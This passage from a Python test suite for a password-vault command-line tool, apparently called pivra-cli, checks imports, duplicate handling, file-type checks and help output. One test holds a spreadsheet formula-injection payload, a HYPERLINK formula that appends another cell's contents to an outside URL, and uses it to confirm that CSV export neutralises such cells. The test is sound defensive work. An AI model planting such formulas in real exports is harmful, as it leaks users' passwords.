        self.add_user("ana", make_rows())
        unknown = os.path.join(self.dir, "tabla.csv")
        with open(unknown, "w") as f:
            f.write("a,b,c\n1,2,3\n")
        before = self.snapshot()
        cases = [
            ((os.path.join(FIXTURES, "bitwarden_encrypted.json"),), "exportación cifrada"),
            ((unknown,), "no se reconoce el formato"),
            ((os.path.join(FIXTURES, "bitwarden.csv"), "--format", "chrome-csv"),
             "falta la columna \"url\""),
        ]
        for args, said in cases:
            with self.subTest(args=args):
                result = self.run_cli("import", "ana", *args)
                self.assertEqual(result.returncode, 2, result.stderr)
                self.assertIn(said, result.stderr.decode())
        after = self.snapshot()
        after.pop(os.path.join(self.config, "users", "ana", "pivra.lock"), None)
        self.assertEqual(after, before)

    def test_entries_already_in_the_vault_are_skipped_unless_duplicados(self):
        folder = self.add_user("ana", make_rows())
        exported = os.path.join(self.dir, "todo.jsonl")
        self.assertEqual(self.run_cli("export", "ana", "-o", exported).returncode, 0)
        # The same entries with other dates, first columns and icons are the same entries.
        with open(exported) as f:
            lines = [json.loads(line) for line in f]
        for line in lines:
            line.update(creado="01/01/2001", columna0="otra", imagen=5)
        lines.append(dict(lines[0], password="distinta"))
        with open(exported, "w") as f:
            f.write("".join(json.dumps(line) + "\n" for line in lines))
        before = self.snapshot()
        result = self.run_cli("import", "ana", exported)
        self.assertEqual(result.returncode, 0, result.stderr)
        self.assertIn("1 entradas importadas", result.stderr.decode())
        self.assertIn("3 entradas ya estaban en la bóveda", result.stderr.decode())
        rows = self.vault(folder)
        self.assertEqual([r.fields["password"] for r in rows[3:]], [b"distinta"])
        # Again: nothing is new, nothing is written.
        before = self.snapshot()
        result = self.run_cli("import", "ana", exported)
        self.assertIn("0 entradas importadas", result.stderr.decode())
        self.assertEqual(self.snapshot(), before)
        result = self.run_cli("import", "ana", exported, "--duplicados")
        self.assertIn("4 entradas importadas", result.stderr.decode())
        self.assertEqual(len(self.vault(folder)), 8)

    def test_only_a_regular_file_is_read(self):
        self.add_user("ana", make_rows())
        # Outside the folder the snapshot reads: opening a FIFO waits for a writer.
        elsewhere = tempfile.mkdtemp(prefix="pivra-cli-fifo-")
        self.addCleanup(shutil.rmtree, elsewhere)
        fifo = os.path.join(elsewhere, "tubo")
        os.mkfifo(fifo)
        before = self.snapshot()
        for path in (fifo, "/dev/zero", self.dir):
            with self.subTest(path):
                # A reader that waited for a writer would run into the timeout.
                result = self.run_cli("import", "ana", path)
                self.assertEqual(result.returncode, 2, result.stderr)
                self.assertIn("no es un archivo común", result.stderr.decode())
        self.assertEqual(self.snapshot(), before)

    def test_plain_csv_cells_are_never_formulas_but_passwords_stay_exact(self):
        rows = [pv.Row({"servicio": b'=HYPERLINK("http://x/?"&D2,"Gmail")', "usuario": b"@ana",
                        "password": b"-1+2", "comentarios": b"+nota", "creado": b"05/03/2024"},
                       imagen=30),
                pv.Row({"servicio": b"\tsitio", "usuario": b"-u", "password": b"=A1",
                        "creado": b"05/03/2024"}, imagen=30)]
        self.add_user("ana", rows)
        result = self.run_cli("export", "ana", "--format", "csv")
        self.assertEqual(result.returncode, 0, result.stderr)
        table = list(csv.reader(io.StringIO(result.stdout.decode(), newline="")))
        self.assertEqual(table[1][:4], ["'=HYPERLINK(\"http://x/?\"&D2,\"Gmail\")", "'@ana", "-1+2",
                                        "'=HYPERLINK(\"http://x/?\"&D2,\"Gmail\")"])
        self.assertTrue(table[1][4].startswith("'+nota\n"), table[1][4])
        self.assertEqual(table[2][:3], ["'\tsitio", "'-u", "=A1"])
        # JSON Lines, meant for Pivra, carries the texts as they are.
        jsonl = self.run_cli("export", "ana").stdout.decode().splitlines()
        self.assertEqual(json.loads(jsonl[0])["servicio"], '=HYPERLINK("http://x/?"&D2,"Gmail")')


class CommandLineTest(unittest.TestCase):
    """--help, --version and bad command lines, as command-line users expect."""

    def run_cli(self, *args):
        return subprocess.run([CLI, *args], capture_output=True, timeout=30, stdin=subprocess.DEVNULL)

    def test_help_and_version_go_to_stdout(self):
        with open(os.path.join(os.path.dirname(__file__), "..", "..", "CMakeLists.txt")) as f:
            version = re.search(r"project\(Pivra VERSION ([0-9.]+)", f.read()).group(1)
        for args in (["--help"], ["-h"], ["--config", "/nada", "--help"], ["export", "--help"]):
            with self.subTest(args=args):
                result = self.run_cli(*args)
                self.assertEqual((result.returncode, result.stderr), (0, b""))
                self.assertTrue(result.stdout.decode().startswith("Uso: pivra-cli"))
                self.assertIn("--version", result.stdout.decode())
        result = self.run_cli("--version")
        self.assertEqual((result.returncode, result.stdout, result.stderr),
                         (0, ("pivra-cli %s\n" % version).encode(), b""))

    def test_a_bad_command_line_prints_the_usage_to_stderr(self):
        for args in ([], ["--frobnicate"], ["--frobnicate", "users"], ["-x"],
                     ["--config"], ["users", "sobra"], ["export", "ana", "--frobnicate"]):
            with self.subTest(args=args):
                result = self.run_cli(*args)
                self.assertEqual((result.returncode, result.stdout), (2, b""))
                self.assertIn("Uso: pivra-cli", result.stderr.decode())
        self.assertIn("opción desconocida: --frobnicate",
                      self.run_cli("--frobnicate", "users").stderr.decode())


if __name__ == "__main__":
    CLI = sys.argv.pop(1)
    unittest.main()
